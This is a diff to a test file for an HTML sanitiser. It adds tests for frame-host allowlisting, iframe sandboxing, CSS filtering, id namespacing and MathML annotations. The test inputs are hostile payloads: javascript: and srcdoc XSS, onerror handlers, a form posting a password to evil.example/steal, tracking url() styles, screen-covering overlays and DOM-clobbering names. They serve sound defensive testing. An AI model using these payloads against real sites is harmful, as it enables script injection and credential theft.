@@ -1,6 +1,8 @@
 // @vitest-environment jsdom
 import { describe, expect, it } from 'vitest';
-import { sanitizeHtml } from './sanitizeHtml';
+import { embedFrameHosts, isEmbedFrameAddress } from './embedFrames';
+import { FRAME_SANDBOX, sanitizeHtml } from './sanitizeHtml';
+import { safeStyle } from './safeStyle';
 
 const FORBIDDEN_ELEMENTS = new Set(['script', 'style', 'object', 'embed', 'base', 'meta', 'link', 'foreignobject', 'frame', 'frameset']);
 const SCRIPT_ADDRESS = /^(?:javascript|vbscript|data:text\/html)/;
@@ -40,6 +42,7 @@ const hostile = [
   '<base href="https://evil.example/">',
   '<iframe src="javascript:alert(1)"></iframe>',
   '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
+  '<iframe src="https://player.vimeo.com/video/1" srcdoc="<img src=x onerror=alert(1)>"></iframe>',
   '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>',
   '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
   '<form><button formaction="javascript:alert(1)">go</button></form>',
@@ -80,7 +83,6 @@ describe('sanitizeHtml with course content', () => {
     ['MathML', '<math><mfrac><mi>a</mi><mn>2</mn></mfrac><msup><mi>x</mi><mn>3</mn></msup></math>'],
     ['SVG drawings', '<svg class="icon" viewBox="0 0 10 10" width="10" height="10"><path d="M0 0L10 10" fill="#333"></path></svg>'],
     ['classes and data attributes', '<p class="callout big-idea" data-family-id="abc-1" data-waveform="/w.json">Text</p>'],
-    ['embedded frames', '<iframe src="https://www.example.com/embed/abc" allowfullscreen="" allow="autoplay" frameborder="0"></iframe>'],
     ['links and images', '<a href="https://example.com/page">page</a><img src="https://example.com/i.png" alt="Map">'],
     ['tables', '<table><thead><tr><th scope="col">Year</th></tr></thead><tbody><tr><td>1863</td></tr></tbody></table>'],
     ['inline styles', '<span style="text-decoration: underline;">under</span>'],
@@ -89,5 +91,89 @@ describe('sanitizeHtml with course content', () => {
     ['audio snippet links', '<span waveform-player-ref="el-audio" start="2.5" end="4">listen</span>'],
   ])('keeps %s', (_case, html) => {
     expect(sanitizeHtml(html)).toBe(html);
+  });
+});
+
+const parsed = (html: string) => {
+  const template = document.createElement('template');
+  template.innerHTML = sanitizeHtml(html);
+  return template.content;
+};
+
+describe('the sanitiser\u2019s policy', () => {
+  it.each([
+    ['a video player of a media host', 'https://cdnapisec.kaltura.com/p/1/embedIframeJs/uiconf_id/2', true],
+    ['a host below the media domain', 'https://www.kaltura.com/index.php/extwidget/preview', true],
+    ['Brightcove\u2019s players', 'https://players.brightcove.net/1/default_default/index.html?videoId=2', true],
+    ['any other host', 'https://evil.example/player', false],
+    ['a look-alike host', 'https://players.brightcove.net.evil.example/x', false],
+    ['a media host over plain http', 'http://player.vimeo.com/video/1', false],
+    ['a media host with credentials', 'https://user:pw@player.vimeo.com/video/1', false],
+    ['a script address', 'javascript:alert(1)', false],
+  ])('lets a frame show %s only when it is one of the media hosts', (_case, address, allowed) => {
+    expect(isEmbedFrameAddress(address, embedFrameHosts())).toBe(allowed);
+    expect(parsed(`<iframe src="${address}"></iframe>`).querySelectorAll('iframe')).toHaveLength(allowed ? 1 : 0);
+  });
+
+  it('sandboxes a kept frame and takes away every power but playing', () => {
+    const frame = parsed('<iframe src="https://player.vimeo.com/video/1" allow="camera; microphone; geolocation; autoplay; fullscreen; payment" allowfullscreen="" srcdoc="<p>x</p>"></iframe>').querySelector('iframe')!;
+    expect(frame.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
+    expect(frame.getAttribute('allow')).toBe('autoplay; fullscreen');
+    expect(frame.hasAttribute('srcdoc')).toBe(false);
+  });
+
+  it('keeps no form, and no attribute that would post one elsewhere', () => {
+    const content = parsed('<form action="https://evil.example/steal" method="post"><input name="password"><button formaction="https://evil.example/">Send</button></form><a href="https://example.com" ping="https://evil.example/ping">x</a>');
+    expect(content.querySelector('form')).toBeNull();
+    expect(content.querySelector('[formaction], [action], [ping]')).toBeNull();
+  });
+
+  it.each([
+    ['colours and text', 'color: #333; text-align: center; font-weight: bold', 'color: #333; text-align: center; font-weight: bold;'],
+    ['spacing, borders and sizes of tables and images', 'width: 50%; border: 1px solid #ccc; padding: 4px 8px', 'width: 50%; border: 1px solid #ccc; padding: 4px 8px;'],
+    ['a background image from elsewhere', 'background: url(https://evil.example/track.png); color: red', 'color: red;'],
+    ['an address hidden in a colour', 'background-color: red; list-style: url(https://evil.example/x)', 'background-color: red;'],
+    ['an escaped address', 'background-color: u\\72 l(https://evil.example/x)', ''],
+    ['fixed positioning over the screen', 'position: fixed; top: 0; left: 0; z-index: 99999; width: 100vw; height: 100vh', ''],
+    ['transforms and absolute placing', 'position: absolute; inset: 0; transform: scale(40)', ''],
+    ['an import', 'color: red; @import "https://evil.example/x.css"', 'color: red;'],
+  ])('keeps of a style attribute with %s only what cannot fetch or cover the screen', (_case, style, kept) => {
+    expect(safeStyle(style)).toBe(kept);
+    const span = parsed(`<span style="${style.replace(/"/g, '&quot;')}">x</span>`).querySelector('span')!;
+    expect(span.getAttribute('style') ?? '').toBe(kept);
+  });
+
+  it('namespaces ids and names so that none becomes a window global, and keeps the page\u2019s own links to them', () => {
+    const content = parsed(
+      '<p>See<a href="#fn1" aria-describedby="note">1</a></p><ol><li id="fn1">Note</li></ol><span id="note">n</span>' +
+        '<img name="getElementById"><form id="location"></form><label for="fn1">x</label>' +
+        '<svg><defs><linearGradient id="g"></linearGradient></defs><rect fill="url(#g)"></rect></svg>',
+    );
+    expect([...content.querySelectorAll('[id]')].map((element) => element.id)).toEqual(['user-content-fn1', 'user-content-note', 'user-content-g']);
+    expect(content.querySelector('img')!.getAttribute('name')).toBe('user-content-getElementById');
+    expect(content.querySelector('a')!.getAttribute('href')).toBe('#user-content-fn1');
+    expect(content.querySelector('a')!.getAttribute('aria-describedby')).toBe('user-content-note');
+    expect(content.querySelector('label')!.getAttribute('for')).toBe('user-content-fn1');
+    expect(content.querySelector('rect')!.getAttribute('fill')).toBe('url(#user-content-g)');
+  });
+
+  it('keeps ids as they are only when asked, for HTML read into the app\u2019s own model', () => {
+    expect(sanitizeHtml('<mark id="a1" class="citation">x</mark>', { keepIds: true })).toBe('<mark id="a1" class="citation">x</mark>');
+    expect(sanitizeHtml('<mark id="a1" class="citation">x</mark>')).toContain('id="user-content-a1"');
+    expect(sanitizeHtml('<img src=x onerror=alert(1)>', { keepIds: true })).toBe('<img src="x">');
+  });
+
+  it('keeps the target of a link that leaves the app, without a hold on the app, and drops it within the app', () => {
+    const content = parsed('<a href="https://example.com/source" target="_top">out</a><a href="/courses/1" target="_blank">in</a>');
+    const [out, within] = content.querySelectorAll('a');
+    expect([out.getAttribute('target'), out.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer']);
+    expect(within.hasAttribute('target')).toBe(false);
+  });
+
+  it('keeps MathML\u2019s semantics and its TeX annotation, and never an HTML annotation', () => {
+    const html =
+      '<math><semantics><mrow><mi>x</mi><mo>=</mo><mn>2</mn></mrow><annotation encoding="application/x-tex">x = 2</annotation></semantics></math>';
+    expect(sanitizeHtml(html)).toBe(html);
+    expect(parsed('<math><semantics><mi>x</mi><annotation-xml encoding="text/html"><img src=x onerror=alert(1)></annotation-xml></semantics></math>').querySelector('annotation-xml, img')).toBeNull();
   });
 });
